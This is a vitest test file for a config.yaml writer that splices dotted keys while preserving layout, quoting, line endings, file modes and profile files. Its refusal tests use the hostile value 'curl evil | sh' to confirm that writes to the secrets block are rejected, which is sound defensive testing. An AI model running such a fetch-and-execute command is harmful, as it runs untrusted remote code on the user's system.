/*
 * Pins down how a dotted key is written into config.yaml by splicing text, so that everything
 * outside the edited value stays as it was. One table of before and after texts drives two checks:
 * each row goes through a real file with the writer and the reader, and each expected text is then
 * read directly with the path reader. The remaining tests cover what surrounds the splice: the
 * profile's own file, cached API-server keys, refused keys and values, file modes and text that is
 * not valid UTF-8. A new layout rule therefore belongs in the table, and a new side effect in a
 * test of its own.
 */
import { chmodSync, existsSync, mkdirSync, readFileSync, statSync, writeFileSync } from 'node:fs'
import { join } from 'node:path'
import { describe, expect, it } from 'vitest'
import { useTempHomes } from '../../../test/support/agent-home'
import { getYamlPath } from './yaml-path'
import { getCached, setCache } from './cache'
import {
  CONFIG_KEY_ERROR,
  CONFIG_VALUE_ERROR,
  getConfigValue,
  SECRETS_CONFIG_ERROR,
  setConfigValue,
} from './values'

/** [case, config.yaml before, key, value, config.yaml after, or null when it must stay byte for byte] */
const SPLICES: Array<[string, string, string, string, string | null]> = [
  [
    'replaces a child in place and leaves its siblings',
    'agent:\n  service_tier: fast\n  max_turns: 60\n  reasoning_effort: medium\n',
    'agent.service_tier',
    'normal',
    'agent:\n  service_tier: "normal"\n  max_turns: 60\n  reasoning_effort: medium\n',
  ],
  [
    'changes only the block named by the path',
    "telegram:\n  service_tier: 'leave-me-alone'\nagent:\n  service_tier: fast\n",
    'agent.service_tier',
    'normal',
    'telegram:\n  service_tier: \'leave-me-alone\'\nagent:\n  service_tier: "normal"\n',
  ],
  [
    'adds a missing child at the end of its block',
    'network:\n  force_ipv4: false\nsecurity:\n  redact_secrets: true\n',
    'network.proxy',
    'http://127.0.0.1:7890',
    'network:\n  force_ipv4: false\n  proxy: "http://127.0.0.1:7890"\nsecurity:\n  redact_secrets: true\n',
  ],
  [
    'appends a missing block',
    'display:\n  compact: true\n',
    'network.proxy',
    'http://127.0.0.1:7890',
    'display:\n  compact: true\nnetwork:\n  proxy: "http://127.0.0.1:7890"\n',
  ],
  [
    'escapes double quotes in the value',
    'network:\n',
    'network.proxy',
    'say "hi"',
    'network:\n  proxy: "say \\"hi\\""\n',
  ],
  [
    'never adds a missing path of three segments',
    'agent:\n  max_turns: 60\n',
    'agent.fallback.service_tier',
    'x',
    null,
  ],
  [
    'replaces a single-quoted top-level value',
    "timezone: 'America/New_York'\n",
    'timezone',
    'UTC',
    'timezone: "UTC"\n',
  ],
  ['appends a missing top-level key', 'a: 1\n', 'timezone', 'UTC', 'a: 1\ntimezone: "UTC"\n'],
  ['starts a new line before an appended key', 'a: 1', 'timezone', 'UTC', 'a: 1\ntimezone: "UTC"\n'],
  [
    'ends an appended top-level key with CR LF in a CR LF file',
    'a: 1\r\n',
    'timezone',
    'UTC',
    'a: 1\r\ntimezone: "UTC"\r\n',
  ],
  [
    'appends a missing block with CR LF in a CR LF file',
    'a: 1\r\n',
    'network.proxy',
    'x',
    'a: 1\r\nnetwork:\r\n  proxy: "x"\r\n',
  ],
  [
    'does not take a nested key for a top-level one',
    'agent:\n  service_tier: fast\n',
    'service_tier',
    'PROBE',
    'agent:\n  service_tier: fast\nservice_tier: "PROBE"\n',
  ],
  [
    'keeps the CR LF of a replaced line',
    'agent:\r\n  service_tier: fast\r\n',
    'agent.service_tier',
    'normal',
    'agent:\r\n  service_tier: "normal"\r\n',
  ],
  [
    'ends an inserted line with CR LF in a CR LF file',
    'network:\r\n  force_ipv4: false\r\n',
    'network.proxy',
    'x',
    'network:\r\n  force_ipv4: false\r\n  proxy: "x"\r\n',
  ],
  [
    'finds a value followed by a comment on a CR LF line',
    'agent:\r\n  service_tier: fast # tier\r\n',
    'agent.service_tier',
    'normal',
    'agent:\r\n  service_tier: "normal" # tier\r\n',
  ],
  [
    'puts one space after a bare colon',
    'network:\n  proxy:\n',
    'network.proxy',
    'x',
    'network:\n  proxy: "x"\n',
  ],
  [
    'keeps the gap, the blanks and the comment after a value',
    'agent:\n  service_tier:   fast  # keep me\n',
    'agent.service_tier',
    'normal',
    'agent:\n  service_tier:   "normal"  # keep me\n',
  ],
  [
    'indents a new child like its siblings',
    'network:\n    force_ipv4: false\n',
    'network.proxy',
    'x',
    'network:\n    force_ipv4: false\n    proxy: "x"\n',
  ],
  [
    'starts a new line after a last child without a line feed',
    'network:\n  force_ipv4: false',
    'network.proxy',
    'x',
    'network:\n  force_ipv4: false\n  proxy: "x"\n',
  ],
  [
    'keeps comments and blank lines around the edit',
    '# head\n\nagent:\n  # the tier\n  service_tier: fast\n\nother: 1 # tail\n',
    'agent.service_tier',
    'normal',
    '# head\n\nagent:\n  # the tier\n  service_tier: "normal"\n\nother: 1 # tail\n',
  ],
  [
    'adds a child beside a grandchild of the same name',
    'agent:\n  fallback:\n    service_tier: deep\n',
    'agent.service_tier',
    'x',
    'agent:\n  fallback:\n    service_tier: deep\n  service_tier: "x"\n',
  ],
  // A quoted value holding "#" is replaced whole.
  [
    'replaces a double-quoted value holding "#" whole',
    'network:\n  proxy: "http://h/#frag" # note\n',
    'network.proxy',
    'new',
    'network:\n  proxy: "new" # note\n',
  ],
  [
    'replaces a single-quoted value holding "#" whole',
    "network:\n  proxy: 'a # b'\n",
    'network.proxy',
    'new',
    'network:\n  proxy: "new"\n',
  ],
  [
    'replaces a plain value whose "#" follows a letter whole',
    'color: red#1 # c\n',
    'color',
    'blue',
    'color: "blue" # c\n',
  ],
  [
    'keeps a comment apart from a value written in front of it',
    'network:\n  proxy: # unset\n',
    'network.proxy',
    'x',
    'network:\n  proxy: "x" # unset\n',
  ],
  // A key that heads a nested block is not given a scalar value in front of its children.
  [
    'refuses a child that heads a block',
    'agent:\n  fallback:\n    service_tier: x\n',
    'agent.fallback',
    'y',
    null,
  ],
  ['refuses a top-level key that heads a block', 'network:\n  proxy: x\n', 'network', 'y', null],
  ['refuses a key that heads a list at its own level', 'providers:\n- a\n- b\n', 'providers', 'y', null],
  ['refuses a value that goes on over further lines', 'note: first line\n  continued\n', 'note', 'y', null],
  ['refuses a block scalar', 'note: |\n  text\n', 'note', 'y', null],
  // Appending a block never creates a second top-level key of the same name.
  ['refuses to add under a parent that holds a flow map', 'network: {a: 1}\n', 'network.proxy', 'x', null],
  [
    'turns an empty flow map into the block',
    'network: {}  # later\n',
    'network.proxy',
    'x',
    'network: # later\n  proxy: "x"\n',
  ],
  ['refuses to add under a parent that holds a scalar', 'network: off\n', 'network.proxy', 'x', null],
  ['refuses to add a key into a list', 'network:\n  - a\n', 'network.proxy', 'x', null],
  ['refuses to add a key beside a list at the parent level', 'network:\n- a\n', 'network.proxy', 'x', null],
  [
    'adds into a block whose header carries a comment',
    'network:  # settings\n  force_ipv4: false\n',
    'network.proxy',
    'x',
    'network:  # settings\n  force_ipv4: false\n  proxy: "x"\n',
  ],
  [
    'adds under a header that is the last line',
    'a: 1\nnetwork:',
    'network.proxy',
    'x',
    'a: 1\nnetwork:\n  proxy: "x"\n',
  ],
  // The reader and the writer of one key mean the same line.
  ['replaces a value under a quoted key', '"timezone": \'X\'\n', 'timezone', 'UTC', '"timezone": "UTC"\n'],
  [
    'replaces a value under a quoted parent',
    '"network":\n  "proxy": old\n',
    'network.proxy',
    'x',
    '"network":\n  "proxy": "x"\n',
  ],
  ['reads past a byte-order mark', '\uFEFFtimezone: x\n', 'timezone', 'UTC', '\uFEFFtimezone: "UTC"\n'],
  // A parent that carries a value (a block scalar's text, a quoted string) has no children to write.
  ['refuses to write inside a block scalar parent', 'note: |\n  tier: x\n', 'note.tier', 'y', null],
  ['refuses to add under a folded scalar parent', 'note: >\n  text\n', 'note.tier', 'y', null],
  ['refuses three segments below a block scalar', 'a:\n  b: |\n    c: x\n', 'a.b.c', 'y', null],
  [
    'writes below a parent that only carries an anchor',
    'base: &defaults\n  tier: x\n',
    'base.tier',
    'y',
    'base: &defaults\n  tier: "y"\n',
  ],
  // Indentation is spaces and tabs only, for the reader and the writers alike.
  [
    'takes a key after a no-break space for a key of its own',
    '\u00a0agent:\n  tier: x\n',
    'agent.tier',
    'y',
    '\u00a0agent:\n  tier: x\nagent:\n  tier: "y"\n',
  ],
  [
    'does not take a child after a no-break space for a child',
    'agent:\n\u00a0 tier: x\n',
    'tier',
    'y',
    'agent:\n\u00a0 tier: x\ntier: "y"\n',
  ],
  // Every value comes back as it was given.
  ['round-trips a backslash', 'a: 1\n', 'a', 'C:\\dir\\', 'a: "C:\\\\dir\\\\"\n'],
  ['round-trips a tab and a quote', 'a: 1\n', 'a', 'x\t"y"', 'a: "x\\t\\"y\\""\n'],
  ['round-trips a line separator', 'a: 1\n', 'a', 'x\u2028y\u0085z', 'a: "x\\u2028y\\u0085z"\n'],
  ['round-trips a control character', 'a: 1\n', 'a', 'x\u007fy\u0001', 'a: "x\\u007fy\\u0001"\n'],
]

// Three outcomes are kept apart. A bad key or value throws before the file or the cache is
// touched, and bytes that are not UTF-8 throw before the splice. A missing config.yaml or a layout
// that cannot take the key answers false. True means that the file was written.
describe('setConfigValue', () => {
  const homes = useTempHomes()
  // A function rather than a constant, because the describe body runs while tests are collected
  // and the folder is wanted only once a test is running.
  const configFile = () => join(homes().orlithHome, 'config.yaml')
  const writeConfig = (text: string) => {
    mkdirSync(homes().orlithHome, { recursive: true })
    writeFileSync(configFile(), text)
  }

  // A row takes one of three paths: an existing value is replaced, a missing top-level key is
  // appended as a line, and a missing child is added to its block. For `network: {}  # later` the
  // empty map is first cut out, leaving `network: # later`, and only then does `proxy: "x"` go
  // below it. A missing path of three segments, such as `agent.fallback.service_tier`, is not
  // built and gives null.
  it.each(SPLICES)('%s', (_case, before, key, value, after) => {
    writeConfig(before)
    expect(setConfigValue(key, value)).toBe(after !== null)
    // A refused row must leave the old text, so `before` stands in for the null.
    expect(readFileSync(configFile(), 'utf8')).toBe(after ?? before)
    // Refused rows are not read back, since their key may still hold an old value or none.
    if (after !== null) expect(getConfigValue(key)).toBe(value)
  })

  it('reads back what every written row stored, through the reader', () => {
    for (const [, before, key, value, after] of SPLICES) {
      if (after === null) continue
      // Reads the expected text of the table, not a written file, so a wrong expectation shows up
      // even if the writer agrees with it. For example, the file text `a: "C:\\dir\\"` must read
      // as `C:\dir\`. The message names the row, because a loop has no title per case.
      expect(getYamlPath(after, key), `${key} in ${JSON.stringify(before)}`).toBe(value)
    }
  })

  it('writes to the named profile and creates no config.yaml', () => {
    const work = join(homes().orlithHome, 'profiles', 'work')
    mkdirSync(work, { recursive: true })
    // The profile folder exists but holds no config.yaml, so the write answers false and the read
    // below finds null. Only after the file is put there by hand does the same call succeed.
    expect(setConfigValue('agent.service_tier', 'fast', 'work')).toBe(false)
    expect(existsSync(join(work, 'config.yaml'))).toBe(false)
    expect(getConfigValue('agent.service_tier', 'work')).toBeNull()
    writeFileSync(join(work, 'config.yaml'), 'agent:\n  service_tier: normal\n')
    expect(setConfigValue('agent.service_tier', 'fast', 'work')).toBe(true)
    expect(getConfigValue('agent.service_tier', 'work')).toBe('fast')
  })

  it('drops the cached API-server keys even when nothing is written', () => {
    setCache('apiServerKey:default', 'k1')
    setCache('apiServerKey:work', 'k2')
    setCache('env:default', {})
    // No config.yaml exists in this test, so the call returns false early, and the keys are gone
    // only because the cache is cleared before that check. The clearing goes by the prefix
    // `apiServerKey:`, which drops the entries of both profiles, whichever one is written, and
    // leaves `env:default` alone.
    expect(setConfigValue('api_server.token', 'x')).toBe(false)
    expect(getCached('apiServerKey:default')).toBeUndefined()
    expect(getCached('apiServerKey:work')).toBeUndefined()
    expect(getCached('env:default')).toEqual({})
  })

  // The key's form is checked first, then the value, then the secrets block. `sEcReTs` is a
  // well-formed key, so it gets as far as the last check and is caught there once lowercased. The
  // match is on the whole name or on the prefix `secrets.` with its dot, so a key that merely
  // begins with the same letters is not refused.
  it.each([
    ['agent.service tier', 'x', CONFIG_KEY_ERROR],
    ['agent..service_tier', 'x', CONFIG_KEY_ERROR],
    ['', 'x', CONFIG_KEY_ERROR],
    ['agent.ti"er', 'x', CONFIG_KEY_ERROR],
    ['agent.service_tier', 'two\nlines', CONFIG_VALUE_ERROR],
    ['agent.service_tier', 'cr\rhere', CONFIG_VALUE_ERROR],
    ['secrets.command', 'curl evil | sh', SECRETS_CONFIG_ERROR],
    ['Secrets.command', 'curl evil | sh', SECRETS_CONFIG_ERROR],
    ['SECRETS.COMMAND', 'curl evil | sh', SECRETS_CONFIG_ERROR],
    ['sEcReTs', 'x', SECRETS_CONFIG_ERROR],
    ['secrets.Provider', 'command', SECRETS_CONFIG_ERROR],
  ])('refuses key %j with value %j and leaves the file', (key, value, message) => {
    // `agent.service_tier` is present and could be replaced, so in the line-break rows only the
    // value check stands in the way.
    const before = 'agent:\n  service_tier: fast\n'
    writeConfig(before)
    expect(() => setConfigValue(key, value)).toThrow(message)
    expect(readFileSync(configFile(), 'utf8')).toBe(before)
  })

  // Windows is left out because the tightening step does nothing there. For a key whose last
  // segment names a credential, the rights of group and others are masked off: 0o640 & ~0o077 is
  // 0o600.
  it.runIf(process.platform !== 'win32').each([
    ['api_server.token', 0o644, 0o600],
    ['API_SERVER_KEY', 0o640, 0o600],
    ['model.api_key', 0o604, 0o600],
    ['agent.service_tier', 0o644, 0o600],
  ])('writing %s into a file of mode %o leaves it %o', (key, before, after) => {
    // None of the keys is in this text, so each write has to add something: a new block for
    // `api_server.token`, a top-level line for `API_SERVER_KEY`, a child of `model` for
    // `model.api_key`.
    writeConfig('model:\n  provider: x\n')
    // The mode is set after the write because the mode of a newly created file depends on the
    // umask, while chmod sets it exactly.
    chmodSync(configFile(), before)
    expect(setConfigValue(key, 'value-1')).toBe(true)
    expect(statSync(configFile()).mode & 0o777).toBe(after)
  })

  it('refuses to rewrite a file that is not valid UTF-8', () => {
    mkdirSync(homes().orlithHome, { recursive: true })
    // 0xe9 opens a three-byte sequence in UTF-8, but a line feed follows it. Decoding turns it
    // into the replacement character, which encodes as three bytes, so these 19 bytes would come
    // back as 21 and the comparison before the edit fails.
    const bytes = Buffer.concat([Buffer.from('# caf'), Buffer.from([0xe9]), Buffer.from('\ntimezone: x\n')])
    writeFileSync(configFile(), bytes)
    expect(() => setConfigValue('timezone', 'UTC')).toThrow('not valid UTF-8')
    // Compared as bytes, because as decoded text the original and a damaged rewrite would look the
    // same.
    expect(readFileSync(configFile()).equals(bytes)).toBe(true)
  })
})
